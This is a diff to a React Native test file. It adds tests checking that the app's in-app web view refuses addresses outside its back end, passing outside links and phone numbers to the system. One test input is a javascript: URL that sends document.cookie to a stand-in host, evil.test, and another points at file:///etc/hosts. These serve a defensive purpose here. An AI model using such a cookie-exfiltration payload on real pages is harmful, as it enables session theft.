@@ -3,6 +3,8 @@ import { Pressable, Text } from 'react-native';
 
 import { installFakePlatform } from '../../platform/fake/install-fake-platform';
 import type { FakeControls } from '../../platform/fake/fake-platform';
+import { ApiService } from '../apis/services/api-service';
+import { SettingsService } from '../services/settings-service';
 import { ActionButtonComponentTheme, CustomTheme, DialogComponentTheme, spacing, TextComponentTheme } from '../theme/custom-theme';
 import { DialogHost } from './dialog-host';
 import { useCloseDialogPage } from './dialog-page-close';
@@ -211,6 +213,12 @@ describe('Dialogs.showLoadingAround', () => {
 });
 
 describe('Dialogs.openWebView', () => {
+  beforeEach(async () => {
+    await SettingsService.init();
+    ApiService.setProductionMode();
+    ApiService.productionApiUrl = 'https://www.example.it/';
+  });
+
   it.each([
     ['its close button', () => fireEvent.press(screen.getByTestId('web-page-close'))],
     ['the back action', () => backAction('web-page')],
@@ -235,6 +243,20 @@ describe('Dialogs.openWebView', () => {
     fireEvent.press(screen.getByTestId('own-bar'));
     await flush();
     expect(outcome.settled).toBe(true);
+  });
+
+  it.each([
+    ['a page of another site goes to the system browser', 'https://www.linkedin.com/company/tarsello-vemani', ['https://www.linkedin.com/company/tarsello-vemani']],
+    ['a telephone number goes to the system', 'tel:+390444123456', ['tel:+390444123456']],
+    ['a script goes nowhere', "javascript:fetch('https://evil.test/?t='+document.cookie)", []],
+    ['a local file goes nowhere', 'file:///etc/hosts', []],
+  ])('shows no page for an address off the back-end: %s', async (_case, url, outside) => {
+    render(<DialogHost />);
+    const outcome = open(() => Dialogs.openWebView(url));
+    await flush();
+    expect(outcome.settled).toBe(true);
+    expect(screen.queryByTestId('web-page')).toBeNull();
+    expect(fake.externalUrls).toEqual(outside);
   });
 });
 
